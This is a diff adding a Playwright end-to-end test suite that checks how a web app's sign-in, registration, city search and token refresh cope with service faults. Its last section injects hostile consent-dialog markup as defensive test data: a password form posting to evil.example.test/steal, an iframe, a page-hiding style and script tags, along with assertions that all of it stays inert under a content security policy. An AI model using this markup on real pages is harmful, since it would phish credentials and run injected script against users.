@@ -1,0 +1,259 @@
+// The main-road calls under the service's faults: every cell ends in a message the user can act
+// on, no loader stays over the app, and what the user typed or did is still there to try again.
+import type { Locator, Page } from '@playwright/test'
+import { test, expect, type FakeService } from './fixtures'
+import { journal, openHome, signedIn, signIn, TENANT, type OpenApp } from './helpers'
+import { consentDialog, loginDialog, openSignIn, registerDialog, submitSignIn } from './login.fixtures'
+
+const UNAVAILABLE = 'Sorry, something went wrong. Please try again later.'
+const UNREACHED = 'Connection problem. Please try again.'
+
+type Fault = { name: string; spec: Record<string, unknown>; message: string }
+
+/** The faults of the table; a hang lasts past the build's time-out (4000 ms in end-to-end builds). */
+const FAULTS: Fault[] = [
+  { name: '500', spec: { status: 500, body: { detail: 'boom' } }, message: UNAVAILABLE },
+  { name: '503', spec: { status: 503, body: 'Service Unavailable' }, message: UNAVAILABLE },
+  { name: 'a hang', spec: { hang: true }, message: UNREACHED },
+  // the browser sends a call again by itself when its kept-open connection was cut: every try is dropped
+  { name: 'a dropped connection', spec: { drop: true, count: 10 }, message: UNREACHED },
+  {
+    name: 'a malformed body',
+    spec: { status: 200, body: '<html><body>maintenance</body></html>' },
+    message: UNAVAILABLE,
+  },
+]
+
+const loader = (page: Page) => page.locator('#customLoader')
+const shownMessage = (page: Page, text: string) =>
+  page.locator('.toast, [role="status"], [role="alert"]').filter({ hasText: text })
+
+interface Road {
+  name: string
+  method: string
+  path: string
+  /** Brings the screen to the moment before the call; answers what the user acts on. */
+  prepare(page: Page, openApp: OpenApp): Promise<Locator>
+  /** The user's act that makes the call. */
+  act(page: Page, on: Locator): Promise<void>
+  /** What the user did is still there after the failure. */
+  kept(page: Page, on: Locator): Promise<void>
+  /** The same act again, with the service answering, succeeds. */
+  succeeded(page: Page, fake: FakeService): Promise<void>
+}
+
+async function openRegistration(page: Page) {
+  const signInDialog = await openSignIn(page)
+  await signInDialog.getByRole('button', { name: 'Register' }).click()
+  const form = registerDialog(page)
+  await expect(form).toBeVisible()
+  await form.getByLabel('Title').selectOption('2')
+  await form.getByRole('textbox', { name: 'First name' }).fill('Paula')
+  await form.getByRole('textbox', { name: 'Last name' }).fill('Privat')
+  await form.getByRole('textbox', { name: 'Email address' }).fill('paula@example.test')
+  await form.locator('input[type="password"]').first().fill('neues-passwort-1')
+  await form.getByLabel('Re-type password').fill('neues-passwort-1')
+  await form.locator('input[type="checkbox"]').check()
+  return form
+}
+
+async function createAccount(page: Page) {
+  const consent = consentDialog(page)
+  await expect(consent).toBeVisible()
+  await consent.getByLabel('Privacy policy').check()
+  await consent.getByRole('button', { name: 'Create account' }).click()
+}
+
+const ROADS: Road[] = [
+  {
+    name: 'sign-in',
+    method: 'POST',
+    path: 'sessions',
+    async prepare(page) {
+      await openSignIn(page)
+      return loginDialog(page)
+    },
+    act: (page) => submitSignIn(page, TENANT.email, TENANT.password),
+    async kept(page, on) {
+      await expect(on).toBeVisible()
+      await expect(on.getByRole('textbox', { name: 'Email / Username' })).toHaveValue(TENANT.email)
+      expect(await signedIn(page)).toBe(false)
+    },
+    async succeeded(page, fake) {
+      await loginDialog(page).getByRole('button', { name: 'Sign in', exact: true }).click()
+      await expect.poll(() => signedIn(page)).toBe(true)
+      expect(
+        (await journal(fake, '/sessions', 'POST')).filter((entry) => entry.status === 200 && !entry.fault),
+      ).toHaveLength(1)
+    },
+  },
+  {
+    name: 'registration',
+    method: 'POST',
+    path: 'registers',
+    prepare: (page) => openRegistration(page),
+    async act(page, on) {
+      await on.locator('[data-action="register"]').click()
+      await createAccount(page)
+    },
+    async kept(page, on) {
+      await expect(on).toBeVisible()
+      await expect(on.getByRole('textbox', { name: 'Email address' })).toHaveValue('paula@example.test')
+      expect(await signedIn(page)).toBe(false)
+    },
+    async succeeded(page, fake) {
+      await registerDialog(page).locator('[data-action="register"]').click()
+      await createAccount(page)
+      await expect.poll(() => signedIn(page), { timeout: 10_000 }).toBe(true)
+      expect(
+        (await journal(fake, '/registers', 'POST')).filter(
+          (entry) => (entry.status === 201 || entry.status === 200) && !entry.fault,
+        ),
+      ).toHaveLength(1)
+    },
+  },
+  {
+    name: 'city suggestions',
+    method: 'GET',
+    path: 'location/cities/names/*',
+    async prepare(page) {
+      await page.locator('[data-test="search-bar"]').click()
+      await expect(page.locator('#search_mask')).toBeVisible()
+      return page.locator('[data-test="city-input"]')
+    },
+    act: (_page, on) => on.pressSequentially('Ber'),
+    async kept(page, on) {
+      await expect(on).toHaveValue('Ber')
+      await expect(page.getByText('No cities found')).toHaveCount(0)
+    },
+    async succeeded(page, _fake) {
+      const input = page.locator('[data-test="city-input"]')
+      await input.fill('')
+      await input.pressSequentially('Ber')
+      await expect(page.locator('#search_mask').getByText('Berlin (Berlin)').first()).toBeVisible()
+    },
+  },
+]
+
+test.describe('main-road calls under faults', () => {
+  for (const road of ROADS) {
+    for (const fault of FAULTS) {
+      test(`${road.name} with ${fault.name}: a message, no loader left, nothing lost, and a retry works`, async ({
+        openApp,
+        fake,
+      }) => {
+        const page = await openHome(openApp)
+        const on = await road.prepare(page, openApp)
+        await fake.control('fault', { method: road.method, path: road.path, ...fault.spec })
+        await road.act(page, on)
+        await expect(shownMessage(page, fault.message).first()).toBeVisible({ timeout: 10_000 })
+        await expect(loader(page)).toBeHidden()
+        await road.kept(page, on)
+        await fake.control('faults', undefined, 'DELETE')
+        await road.succeeded(page, fake)
+        await expect(loader(page)).toBeHidden()
+      })
+    }
+  }
+})
+
+test.describe('the token refresh under faults', () => {
+  test('a refresh that hangs ends in a message, and the session stays for the next try', async ({
+    openApp,
+    fake,
+  }) => {
+    const page = await openHome(openApp)
+    await signIn(page)
+    await fake.control('expire-token', { user_id: TENANT.user_id })
+    await fake.control('fault', { method: 'PUT', path: 'sessions/users/*', hang: true })
+    const status = await page.evaluate(() =>
+      window.myApp
+        .get('UsersService')
+        .getUserData(window.myApp.get('User').user_session)
+        .then(
+          (answer: { status: number }) => answer.status,
+          (failure: { status: number }) => failure.status,
+        ),
+    )
+    expect(status).toBe(-1)
+    await expect(shownMessage(page, UNREACHED).first()).toBeVisible()
+    expect(await signedIn(page)).toBe(true)
+  })
+
+  test('a refused refresh ends the dead session and asks the user to sign in', async ({ openApp, fake }) => {
+    const page = await openHome(openApp)
+    await signIn(page)
+    await fake.control('fail-refresh', { status: 401 })
+    await fake.control('expire-token', { user_id: TENANT.user_id })
+    await page.evaluate(() =>
+      window.myApp
+        .get('UsersService')
+        .getUserData(window.myApp.get('User').user_session)
+        .catch(() => undefined),
+    )
+    await expect(loginDialog(page)).toBeVisible()
+    expect(await signedIn(page)).toBe(false)
+  })
+})
+
+test.describe('hostile markup from the service', () => {
+  test('a consent text with a style sheet, a form, a frame, a picture and a script stays inert', async ({
+    openApp,
+    fake,
+    guard,
+  }) => {
+    guard.allowBrokenImage(/evil/)
+    await fake.control('fault', {
+      method: 'POST',
+      path: 'sessions',
+      status: 403,
+      body: {
+        detail: {
+          gdpr_text: {
+            header:
+              '<style>body{display:none}</style><p>Bitte lesen</p>' +
+              '<form action="https://evil.example.test/steal" method="post"><input type="password" name="pw"><button>Senden</button></form>',
+            footer:
+              '<iframe src="https://evil.example.test/"></iframe><svg><script>window.__pwned = 1</script></svg>' +
+              '<p class="dialog" style="position:fixed;inset:0">Ende</p><script>window.__pwned = 2</script>',
+          },
+          policies_data: [
+            {
+              policy_name: 'privacy_policy',
+              checkbox_texts: { checkbox_title: 'Datenschutz', checkbox_description: '' },
+            },
+          ],
+        },
+      },
+    })
+    const page = await openHome(openApp)
+    await openSignIn(page)
+    await submitSignIn(page, TENANT.email, TENANT.password)
+    const consent = consentDialog(page)
+    await expect(consent).toBeVisible()
+    await expect(consent.getByText('Bitte lesen')).toBeVisible()
+    expect(
+      await consent
+        .locator('.gdpr-policy__header, .gdpr-policy__footer')
+        .locator('style, form, input, iframe, svg, script, img, [style], [class]')
+        .count(),
+    ).toBe(0)
+    const state = await page.evaluate(() => ({
+      body: getComputedStyle(document.body).display,
+      pwned: (window as unknown as { __pwned?: number }).__pwned,
+    }))
+    expect(state).toEqual({ body: 'block', pwned: undefined })
+  })
+
+  test('the page carries a content security policy that keeps scripts and forms to the app', async ({
+    openApp,
+  }) => {
+    const page = await openHome(openApp)
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).toContain("form-action 'none'")
+    expect(policy).toContain("object-src 'none'")
+    const answer = await page.request.get('/')
+    expect(answer.headers()['content-security-policy']).toBe("frame-ancestors 'none'")
+  })
+})
